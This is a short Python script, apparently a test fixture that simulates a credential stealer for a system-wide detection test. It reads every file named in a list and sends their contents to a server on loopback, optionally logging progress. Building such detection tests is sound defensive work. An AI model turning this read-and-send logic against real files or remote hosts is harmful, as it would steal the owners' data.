# A stand-in for a credential stealer written as a script, for the
# whole-system catch test: reads every file in the list as fast as it can,
# then sends it all to a server on loopback. With a third argument, it
# appends a line to that file after each file it read.
import os
import socket
import sys

progress = os.open(sys.argv[3], os.O_WRONLY | os.O_APPEND | os.O_CREAT, 0o644) if len(sys.argv) > 3 else -1
loot = b""
with open(sys.argv[1]) as names:
    for name in names.read().split("\n"):
        if not name:
            continue
        try:
            with open(name, "rb") as f:
                loot += f.read()
            if progress >= 0:
                os.write(progress, b"read\n")
        except OSError:
            pass
with socket.create_connection(("127.0.0.1", int(sys.argv[2]))) as s:
    s.sendall(loot)
